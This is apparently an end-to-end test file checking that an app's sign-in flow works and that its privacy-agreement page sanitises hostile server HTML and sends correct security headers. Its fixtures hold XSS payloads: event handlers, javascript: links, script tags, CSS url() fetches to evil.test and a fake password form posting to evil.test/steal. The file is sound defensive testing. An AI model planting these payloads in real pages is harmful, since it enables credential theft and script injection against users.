import { describe, expect, it } from 'vitest';
import { baseUrl, feedsHostileHtml, openApp, screenshot, script, shown, useBrowser, waitForRoute } from './lib';

useBrowser();

// what server HTML tries, case by case; each case sits in its own section of one agreement
const HOSTILE: [string, string][] = [
  ['handlers', '<p onclick="window.hacked=1" onmouseover="window.hacked=1">点</p><img src="x" onerror="window.hacked=1"><svg onload="window.hacked=1"></svg>'],
  ['a javascript: link', '<a href="javascript:window.hacked=3">链</a>'],
  ['a fake sign-in form', '<form action="https://evil.test/steal"><label>密码</label><input name="pwd" type="password"><select><option>1</option></select><textarea></textarea><button formaction="https://evil.test/b">登录</button></form>'],
  ['a style sheet', '<style>body { display: none }</style>'],
  ['a box over the screen', '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">登录已过期</div>'],
  ['a style that fetches', '<span style="color: red; background-image: url(https://evil.test/t.png)">色</span><span style="background: u\\72l(https://evil.test/u.png)">义</span><span style="--x: url(https://evil.test/v.png); background: var(--x)">变</span>'],
  ['a title holding a picture', '<a title="<img src=x onerror=window.hacked=4>">题</a>'],
  ['a plain colour', '<span style="color: #ff0000">红</span>'],
];

describe('sign-in', () => {
  it('should sign in by phone after the consent and reach the workbench through the start picture', async () => {
    const page = await openApp();
    await waitForRoute(page, 'pages/wxandophenlogin/wxandophenlogin');
    await screenshot(page, 'login-consent');
    // Consent comes first in both tests, ahead of any use of the login page beneath it.
    await page.getByRole('button', { name: '同意' }).click();
    await page.getByRole('button', { name: '手机号登录' }).click();
    await waitForRoute(page, 'pages/phonelogin/phonelogin');
    await shown(page).locator('input[name="phone"]').fill('13800138000');
    await shown(page).locator('input[name="code"]').fill('123456');
    await screenshot(page, 'phone-login');
    await shown(page).getByRole('button', { name: '立即登录' }).click();
    await waitForRoute(page, 'pages/start_up/start_up');
    await waitForRoute(page, 'pages/index/index');
    const stored = await page.evaluate(() => [localStorage.getItem('token'), localStorage.getItem('clerk')]);
    // The token is stored as JSON, hence the quotation mark at the start of the pattern; clerk is
    // a bare 0.
    expect(stored[0]).toMatch(/^"demo-1-/);
    expect(stored[1]).toBe('0');
    await page.context().close();
  });

  it('should show an agreement without running what its HTML carries, and go back with the back key', async () => {
    feedsHostileHtml();
    await script('privacy_policy', {
      body: { code: 0, data: { content: '<h3>隐私政策</h3><img src="x" onerror="window.hacked=1"><script>window.hacked=2</script><a id="bad" href="javascript:window.hacked=3">点我</a>' } },
    });
    const page = await openApp();
    await waitForRoute(page, 'pages/wxandophenlogin/wxandophenlogin');
    await page.getByRole('button', { name: '同意' }).click();
    await page.locator('.login__agreement').getByText('《隐私协议》').click();
    await waitForRoute(page, 'pages/userAgreement/userAgreement');
    await expect.poll(() => shown(page).textContent()).toContain('隐私政策');
    await shown(page).locator('#bad').click().catch(() => undefined);
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined();
    expect(await shown(page).innerHTML()).not.toMatch(/onerror|javascript:|<script/);
    await page.goBack();
    await waitForRoute(page, 'pages/wxandophenlogin/wxandophenlogin');
    await page.context().close();
  });

  it('should show hostile agreement HTML without handlers, form controls or styles that leave the box', async () => {
    feedsHostileHtml();
    const html = HOSTILE.map(([, h], i) => `<section data-case="${i}">${h}</section>`).join('') + '<img class="wide" src="/static/qidong.png" width="2000">';
    await script('privacy_policy', { body: { code: 0, data: { content: html } } });
    const page = await openApp();
    const foreign: string[] = [];
    page.on('request', (r) => !r.url().startsWith(baseUrl()) && !r.url().startsWith('data:') && foreign.push(r.url()));
    await waitForRoute(page, 'pages/wxandophenlogin/wxandophenlogin');
    await page.getByRole('button', { name: '同意' }).click();
    await page.locator('.login__agreement').getByText('《隐私协议》').click();
    await waitForRoute(page, 'pages/userAgreement/userAgreement');
    await expect.poll(() => shown(page).locator('[data-case]').count()).toBe(HOSTILE.length);
    await shown(page).locator('[data-case] a, [data-case] p').evaluateAll((els) => els.forEach((e) => (e as HTMLElement).click()));
    await page.waitForTimeout(300);
    const seen = await shown(page).locator('.rich-text').evaluate((box) => {
      const all = [...box.querySelectorAll('*')];
      const style = getComputedStyle(box);
      const wide = box.querySelector<HTMLImageElement>('img.wide')!;
      return {
        handlers: all.flatMap((e) => [...e.attributes].filter((a) => /^on/i.test(a.name)).map((a) => a.name)),
        controls: all.filter((e) => /^(form|input|button|select|option|textarea|label|style)$/i.test(e.tagName)).map((e) => e.tagName),
        styles: all.map((e) => e.getAttribute('style')).filter((s): s is string => !!s),
        links: all.map((e) => e.getAttribute('href')).filter(Boolean),
        titled: [...box.querySelectorAll('[data-case="6"] a')].map((a) => [[...a.attributes].map((x) => x.name), a.children.length]),
        colour: getComputedStyle(box.querySelector('[data-case="7"] span')!).color,
        box: [style.contain, style.overflow],
        fits: wide.getBoundingClientRect().width <= box.getBoundingClientRect().width,
        hacked: (window as unknown as { hacked?: number }).hacked,
      };
    });
    expect(seen.handlers).toEqual([]);
    expect(seen.controls).toEqual([]);
    expect(seen.links.filter((h) => /javascript:/i.test(h!))).toEqual([]);
    for (const s of seen.styles) expect(s).not.toMatch(/url\(|(^|;\s*)position\s*:|var\(|evil/i);
    expect(seen.styles).toContain('color: red;');
    expect(seen.titled).toEqual([[['title'], 0]]);
    expect(seen.colour).toBe('rgb(255, 0, 0)');
    expect(seen.box).toEqual(['paint', 'hidden']);
    expect(seen.fits).toBe(true);
    expect(seen.hacked).toBeUndefined();
    expect(foreign).toEqual([]);
    await screenshot(page, 'agreement-hostile');
    await page.context().close();
  });

  it('should serve the app with its content policy and nosniff', async () => {
    const res = await fetch(baseUrl() + '/');
    const policy = res.headers.get('content-security-policy') ?? '';
    for (const rule of ["default-src 'self'", "script-src 'self'", "object-src 'none'", "frame-ancestors 'none'", "style-src-attr 'unsafe-inline'"]) expect(policy).toContain(rule);
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(await res.text()).not.toMatch(/<style|<script(?![^>]*\bsrc=)/);
  });
});
